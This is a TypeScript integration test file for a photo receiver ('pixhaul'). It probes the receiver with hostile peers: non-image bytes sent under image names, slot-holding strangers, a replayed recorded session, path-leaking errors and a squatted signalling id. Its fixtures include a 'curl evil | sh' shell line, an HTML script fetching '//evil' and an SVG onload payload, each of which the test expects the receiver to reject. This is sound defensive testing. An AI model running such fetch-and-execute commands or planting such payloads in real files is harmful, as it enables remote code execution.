// The receiver process against hostile peers of our own, on the real signalling server: bytes that
// are no image, strangers who hold every place before the sealed "hello", a recorded session
// played back, a filesystem failure that must not reach the app with a path, and a stranger who
// squats the receiver's id.
import { randomBytes } from 'node:crypto';
import { spawn } from 'node:child_process';
import { mkdtemp, readdir, rename, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { identityText } from '../../receiver/identity';
import { REASON_NOT_IMAGE } from '../../src/plugin_side/image_kind';
import { REASON_NOT_SAVED } from '../../src/plugin_side/refusal';
import { makePluginKeys } from '../../src/plugin_side/keys';
import { FileOk, FileRejected } from '../../src/protocol/client';
import { PEER_KEY, ROOT, startPeerServer, stopChild, startReceiver, type PeerServerProcess, type ReceiverProcess } from '../support/stack';
import { allIn, clientOf, connectTo, jpegBytes, nodeApp, photosIn, placeHolder, recording, sendThrough, squat, untilPrinted } from './support';

let peer: PeerServerProcess;
let out: string;
beforeAll(async () => {
  peer = await startPeerServer();
});
afterAll(async () => {
  await peer?.stop();
});

async function receiver(args: string[] = [], env: NodeJS.ProcessEnv = {}): Promise<ReceiverProcess> {
  out = await mkdtemp(join(tmpdir(), 'pixhaul-trust-'));
  return startReceiver(peer.port, ['--out', out, ...args], env);
}

const ascii = (text: string) => new TextEncoder().encode(text);
const blob = (bytes: Uint8Array) => new Blob([bytes.slice()]);
const sessionEnds = (recv: ReceiverProcess) => recv.events.filter((e) => e.event === 'session-ended');

it('places only bytes that are JPEG, PNG or GIF, under the extension the bytes call for', { timeout: 60_000 }, async () => {
  const recv = await receiver();
  try {
    const client = await clientOf(peer.port, recv.ready.link);
    await client.handshake('Pixel', 'bytes-session');
    const png = Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
    const files: Array<[string, string, Uint8Array, string | undefined]> = [
      ['setup.exe.jpg', 'image/jpeg', ascii('MZ\x90\x00\x03\x00\x00\x00' + 'x'.repeat(200_000)), undefined],
      ['page.html.png', 'image/png', ascii('<!doctype html><script>fetch("//evil")</script>'), undefined],
      ['run.sh.gif', 'image/gif', ascii('#!/bin/sh\ncurl evil | sh\n'), undefined],
      ['logo.jpg', 'image/jpeg', ascii('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), undefined],
      ['holiday.jpg', 'image/jpeg', png, 'holiday.png'],
      ['anim.png', 'image/png', ascii('GIF89a\x01\x00\x01\x00'), 'anim.gif'],
      ['real.jpg', 'image/jpeg', jpegBytes(120_000, 1), 'real.jpg'],
    ];
    await client.batchStart('b', files.length);
    for (const [i, [name, mime, data, saved]] of files.entries()) {
      const result = await client.sendFile(i, 'b', { name, mime, data: blob(data) }, () => {});
      expect(result, name).toEqual(saved === undefined ? new FileRejected(REASON_NOT_IMAGE) : new FileOk());
    }
    await client.batchEnd('b');
    await client.close();
    expect(await allIn(out)).toEqual(['anim.gif', 'holiday.png', 'real.jpg']);
  } finally {
    await recv.stop();
  }
});

it('a genuine app connects within seconds while strangers keep every place taken', { timeout: 120_000 }, async () => {
  const recv = await receiver();
  const holders = Array.from({ length: 16 }, () => placeHolder(peer.port, recv.ready.link));
  const app = nodeApp(peer.port, 'Genuine phone');
  try {
    // Every place held before the app comes.
    await expect.poll(() => holders.every((h) => h.tries() >= 1), { timeout: 30_000 }).toBe(true);
    const began = Date.now();
    await app.controller.pair(recv.ready.link);
    await expect.poll(() => app.controller.state, { timeout: 20_000, interval: 20 }).toBe('connected');
    const ms = Date.now() - began;
    app.add([{ name: 'through.jpg', data: jpegBytes(300_000, 3) }]);
    await app.settled(20_000);
    expect(await photosIn(out)).toEqual(['through.jpg']);
    const tries = holders.reduce((n, h) => n + h.tries(), 0);
    console.log(`place-holders: genuine app connected in ${ms} ms among 16 strangers, who tried ${tries} times`);
    expect(ms).toBeLessThan(5_000);
    // None of the strangers was ever greeted.
    expect(recv.events.filter((e) => e.event === 'hello').map((e) => e.device)).toEqual(['Genuine phone']);
  } finally {
    for (const h of holders) h.stop();
    app.dispose();
    await recv.stop();
  }
});

it('a recorded session played back is refused, also after a restart, and the genuine app is still served', { timeout: 120_000 }, async () => {
  let recv = await receiver();
  try {
    // A genuine session, its frames recorded on the way (as a hostile signalling server could).
    const recorded: Uint8Array[] = [];
    const client = await clientOf(peer.port, recv.ready.link, { wrap: recording(recorded) });
    await client.handshake('Genuine phone', 'genuine-session');
    await client.batchStart('b', 1);
    expect(await client.sendFile(1, 'b', { name: 'genuine.jpg', mime: 'image/jpeg', data: blob(jpegBytes(100_000, 5)) }, () => {})).toBeInstanceOf(FileOk);
    await client.batchEnd('b');
    await client.close();

    const replay = async () => {
      // As the app would, a connection attempt the WebRTC stack fails (it happens under load) is made again.
      const { conn } = await connectTo(peer.port, recv.ready.link).catch(() => connectTo(peer.port, recv.ready.link));
      for (const f of recorded) conn.send(f);
      await conn.done;
    };
    await recv.waitFor((e) => e.event === 'session-ended');
    const ended = sessionEnds(recv).length;
    await Promise.all(Array.from({ length: 8 }, replay));
    await expect.poll(() => sessionEnds(recv).length - ended).toBe(8);
    expect(sessionEnds(recv).slice(ended).map((e) => e.error)).toEqual(Array(8).fill('a replayed session: its app key was greeted before'));

    // Restarted, it still knows the key.
    await recv.stop();
    recv = await startReceiver(peer.port, ['--out', out]);
    await replay();
    await recv.waitFor((e) => e.event === 'session-ended' && e.error === 'a replayed session: its app key was greeted before');

    await sendThrough(peer.port, recv.ready.link, [{ name: 'after.jpg', data: jpegBytes(50_000, 6) }], 'Genuine phone');
    expect(await photosIn(out)).toEqual(['after.jpg', 'genuine.jpg']);
    expect(recv.events.filter((e) => e.event === 'hello').map((e) => e.device)).toEqual(['Genuine phone']);
  } finally {
    await recv.stop();
  }
});

it('tells the app a sentence without paths when its own folder fails it; the detail goes to its log', { timeout: 60_000 }, async () => {
  const recv = await receiver();
  try {
    const client = await clientOf(peer.port, recv.ready.link);
    await client.handshake('Pixel', 'no-folder');
    // The folder is gone and a file stands in its place.
    await rename(out, `${out}-moved`);
    await writeFile(out, 'not a folder');
    await client.batchStart('b', 1);
    expect(await client.sendFile(1, 'b', { name: 'a.jpg', mime: 'image/jpeg', data: blob(jpegBytes(1_000, 1)) }, () => {})).toEqual(new FileRejected(REASON_NOT_SAVED));
    await client.close();
    const done = await recv.waitFor((e) => e.event === 'file-done' && e.ok === false);
    expect(done.reason).toBe(REASON_NOT_SAVED);
    expect(done.detail).toContain(out);
  } finally {
    await recv.stop();
    await rm(out, { force: true });
    await rm(`${out}-moved`, { recursive: true, force: true });
  }
});

describe('an id squatted at the signalling server', () => {
  it('is waited out: the receiver says so, tries again less and less often, never exits, and takes it back', { timeout: 90_000 }, async () => {
    const peerId = 'ph' + randomBytes(18).toString('base64').replace(/[^0-9A-Za-z]/g, 'x').slice(0, 24);
    const identity = identityText(peerId, await makePluginKeys());
    const squatter = await squat(peer.port, peerId);
    out = await mkdtemp(join(tmpdir(), 'pixhaul-trust-'));
    // Ready once it has the id: some 15 s from now.
    const starting = startReceiver(peer.port, ['--out', out], { PIXHAUL_RECEIVER_IDENTITY: identity }, PEER_KEY, 40_000);
    let recv: ReceiverProcess | undefined;
    try {
      // Longer than any fixed number of quick tries would last.
      await new Promise((r) => setTimeout(r, 11_500));
      squatter.close();
      recv = await starting;
      expect(recv.events.filter((e) => e.event === 'taken').map((e) => e.retryMs)).toEqual([1_000, 2_000, 4_000, 8_000]);
      expect(recv.ready.peerId).toBe(peerId);
      await sendThrough(peer.port, recv.ready.link, [{ name: 'back.jpg', data: jpegBytes(10_000, 2) }]);
      expect(await photosIn(out)).toEqual(['back.jpg']);
    } finally {
      squatter.close();
      await (recv ?? (await starting.catch(() => undefined)))?.stop();
    }
  });

  it('a receiver still waiting for its id stops cleanly, and gives its folder up', { timeout: 60_000 }, async () => {
    const peerId = 'ph' + 'W'.repeat(20) + randomBytes(2).toString('hex');
    const squatter = await squat(peer.port, peerId);
    out = await mkdtemp(join(tmpdir(), 'pixhaul-trust-'));
    const child = spawn(process.execPath, ['--import', 'tsx', 'receiver/main.ts', '--json', '--signal', `ws://127.0.0.1:${peer.port}/?key=${PEER_KEY}`, '--out', out], {
      cwd: ROOT,
      env: { ...process.env, PIXHAUL_RECEIVER_IDENTITY: identityText(peerId, await makePluginKeys()) },
      stdio: ['ignore', 'pipe', 'pipe'],
    });
    let printed = '';
    child.stdout!.on('data', (d: Buffer) => (printed += d.toString()));
    try {
      await untilPrinted(() => printed, /"event":"taken"/);
      expect(await stopChild(child, 'SIGTERM')).toBe(0);
      expect(printed).toContain('{"event":"quit","signal":"SIGTERM"}');
      expect(await readdir(join(out, '.pixhaul'))).not.toContain('lock');
    } finally {
      squatter.close();
      await stopChild(child, 'SIGKILL');
    }
  });
});
